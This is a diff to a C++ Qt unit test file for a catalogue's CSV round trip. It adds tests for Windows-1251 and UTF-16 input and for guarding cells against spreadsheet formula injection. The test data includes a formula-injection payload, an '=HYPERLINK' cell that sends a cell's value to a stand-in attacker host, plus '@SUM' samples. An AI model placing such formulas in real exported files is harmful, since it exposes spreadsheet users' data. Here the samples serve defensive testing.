@@ -1,11 +1,17 @@
 // The CSV round trip: export, import and export again give the same bytes,
-// and the imported catalogue answers every request as the original does.
+// and the imported catalogue answers every request as the original does;
+// what Russian office suites save (Windows-1251) reads as the same table,
+// and no cell opens as a formula in a spreadsheet.
 
 #include "search/catalogue_csv.h"
 #include "search/catalogue_writer.h"
 #include "search/criteria_selection.h"
 #include "search/search.h"
+#include "search/spreadsheet_text.h"
+#include "tests/support/program_run.h"
 
+#include <QFile>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QtTest>
 
@@ -87,6 +93,10 @@ private slots:
     void malformedFiles();
     void numbers_data();
     void numbers();
+    void windows1251AsOfficeSuitesSaveIt();
+    void calcSavedCatalogueReadsBack();
+    void formulasNeverReachASpreadsheet_data();
+    void formulasNeverReachASpreadsheet();
     void importRefusesFaultyCatalogue();
     void replaceKeepsBackup();
 
@@ -160,8 +170,10 @@ void CatalogueCsvTest::malformedFiles_data() {
         << QByteArray("a\r\n\"x\"y\r\n") << "после закрывающей кавычки";
     QTest::newRow("duplicate column") << QByteArray("a;a\r\n") << "«a» в заголовке дважды";
     QTest::newRow("empty column name") << QByteArray("a;;b\r\n") << "пустое имя столбца";
-    QTest::newRow("not UTF-8") << QByteArray("\xC2\xE0\xF0\xE8\xE0\xED\xF2\xFB\r\n")
-                               << "не в кодировке UTF-8";
+    QTest::newRow("UTF-16 with its mark")
+        << QByteArray("\xFF\xFE\x22\x00\x61\x00\x22\x00\r\x00\n\x00", 12) << "UTF-16";
+    QTest::newRow("UTF-16 without a mark")
+        << QByteArray("\x22\x00\x61\x00\x22\x00\r\x00\n\x00", 10) << "UTF-16";
 }
 
 void CatalogueCsvTest::malformedFiles() {
@@ -198,6 +210,84 @@ void CatalogueCsvTest::numbers() {
         QCOMPARE(got.typeId(), number.typeId());
         QCOMPARE(got, number);
     }
+}
+
+void CatalogueCsvTest::windows1251AsOfficeSuitesSaveIt() {
+    // The whole catalogue as Calc or Excel saves it in Windows-1251 (made
+    // here by glibc's iconv) reads as the same table as its UTF-8 export.
+    const QString iconv = QStandardPaths::findExecutable("iconv");
+    if (iconv.isEmpty())
+        QSKIP("iconv (glibc) is not installed");
+    const QByteArray utf8 = CatalogueCsv(ReadTable(ZIRS_BUILT_CATALOGUE));
+    const ProgramRun converted =
+        RunProgram(iconv, {"-f", "UTF-8", "-t", "CP1251"}, utf8.mid(3)); // no mark in 1251
+    QCOMPARE(converted.ExitCode, 0);
+    QVERIFY(!IsValidUtf8(converted.Out));
+    QCOMPARE(CatalogueCsv(FromCsv(converted.Out)), utf8);
+}
+
+void CatalogueCsvTest::calcSavedCatalogueReadsBack() {
+    // catalogue-calc-windows-1251.csv: this table exported by zirs-catalogue,
+    // opened in LibreOffice Calc 7.4 in a Russian locale and saved as "Text
+    // CSV" with ';' in Windows-1251 (soffice --headless --convert-to
+    // 'csv:Text - txt - csv (StarCalc):59,34,34'). Calc keeps the guards,
+    // quoting only the fields that need it, and the table reads back whole.
+    TCatalogueTable table;
+    table.Columns =
+        QStringList{"Варианты технологии", "Состав процеcса", "Уклон", "Стоимость", "Минуклон"};
+    table.DeclaredTypes =
+        QStringList{"VARCHAR(200)", "TEXT", "SMALLINT", "DECIMAL(19,4)", "DECIMAL(3,1)"};
+    table.Rows = {
+        {QString("=HYPERLINK(\"http://attacker.example/?\"&A1;\"Нажмите\")"),
+         QString("Очистка; огрунтовка \"праймером\""), 10LL, 350.5, 2.5},
+        {QString("@SUM(1+1)"), QString("Ремонт вздутий"), 25LL, 1200LL, 0LL},
+        {QString("-2+3"), QString("Ёмкость, слой 2"), 5LL, 99.25, 0.5},
+    };
+    QFile saved(QStringLiteral(ZIRS_CATALOGUE_TEST_DATA "/catalogue-calc-windows-1251.csv"));
+    QVERIFY(saved.open(QIODevice::ReadOnly));
+    const TCatalogueTable read = FromCsv(saved.readAll());
+    QCOMPARE(read.Columns, table.Columns);
+    QCOMPARE(read.Rows.size(), table.Rows.size());
+    for (std::size_t r = 0; r < table.Rows.size(); ++r)
+        for (std::size_t c = 0; c < table.Rows[r].size(); ++c)
+            QCOMPARE(read.Rows[r][c], table.Rows[r][c]);
+    QCOMPARE(CatalogueCsv(read), CatalogueCsv(table));
+}
+
+void CatalogueCsvTest::formulasNeverReachASpreadsheet_data() {
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<bool>("guarded"); // written with a leading apostrophe
+    QTest::newRow("hyperlink") << "=HYPERLINK(\"http://attacker.example/?\"&A1;\"Нажмите\")"
+                               << true;
+    QTest::newRow("plus") << "+7 (495) 123-45-67" << true;
+    QTest::newRow("minus") << "-слой рубероида" << true;
+    QTest::newRow("at") << "@SUM(A1:A9)" << true;
+    QTest::newRow("tab") << "\tотступ" << true;
+    QTest::newRow("carriage return") << "\rвозврат" << true;
+    QTest::newRow("an apostrophe already") << "'=уже защищено" << true;
+    QTest::newRow("a lone apostrophe") << "'" << true;
+    QTest::newRow("a negative number") << "-5" << false;
+    QTest::newRow("a signed decimal") << "+2,5" << false;
+    QTest::newRow("plain") << "Ремонт кровли" << false;
+    QTest::newRow("apostrophe inside") << "д'Артаньян" << false;
+}
+
+void CatalogueCsvTest::formulasNeverReachASpreadsheet() {
+    QFETCH(QString, name);
+    QFETCH(bool, guarded);
+    TCatalogueTable table;
+    table.Columns = QStringList{"Варианты технологии", "Минуклон"};
+    table.DeclaredTypes = QStringList{"VARCHAR(200)", "DECIMAL(3,1)"};
+    table.Rows.push_back({QVariant(name), QVariant(2.5)});
+    const QByteArray csv = CatalogueCsv(table);
+    QByteArray written = (guarded ? QByteArray("'") : QByteArray()) + name.toUtf8();
+    const QByteArray cell = '"' + written.replace("\"", "\"\"") + "\";2,5\r\n";
+    QVERIFY2(csv.endsWith(cell), csv.constData());
+    // Read back exactly: the guard comes off, and only the guard.
+    const TCatalogueTable read = FromCsv(csv);
+    QCOMPARE(read.Rows.at(0).at(0).toString(), name);
+    QCOMPARE(CatalogueCsv(read), csv);
+    QCOMPARE(UnguardSpreadsheetCell(GuardSpreadsheetCell(name)), name);
 }
 
 void CatalogueCsvTest::importRefusesFaultyCatalogue() {
